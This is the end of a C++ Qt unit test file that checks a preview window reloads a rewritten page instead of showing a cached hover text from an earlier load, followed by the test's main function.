    writePage(m_folder.path(), snippet(QStringLiteral("tester"), QStringLiteral("first, a longer hover text")));
    auto first = openPreview(m_folder.path());
    QCOMPARE(RunScript(browser(first.get(), "WebBrowser1")->page(), QLatin1String(script)).toString(),
             QStringLiteral("first, a longer hover text"));
    first->close();
    // The first window is destroyed before the file changes, so the second has to load for itself.
    // The address is the same for both, and a page kept from the first load would still show the
    // first text.
    first.reset();

    writePage(m_folder.path(), snippet(QStringLiteral("tester"), QStringLiteral("second")));
    auto second = openPreview(m_folder.path());
    QCOMPARE(RunScript(browser(second.get(), "WebBrowser1")->page(), QLatin1String(script)).toString(),
             QStringLiteral("second"));
}

int main(int argc, char* argv[])
{
    // Constructed first because widgets need an application object; being a local declared before
    // the test, it also outlives it. qExec returns the number of failures, so the exit code is 0
    // only when all tests pass.
    Application application(argc, argv);
    TestForm2 test;
    return QTest::qExec(&test, argc, argv);
}

#include "test_form2.moc"
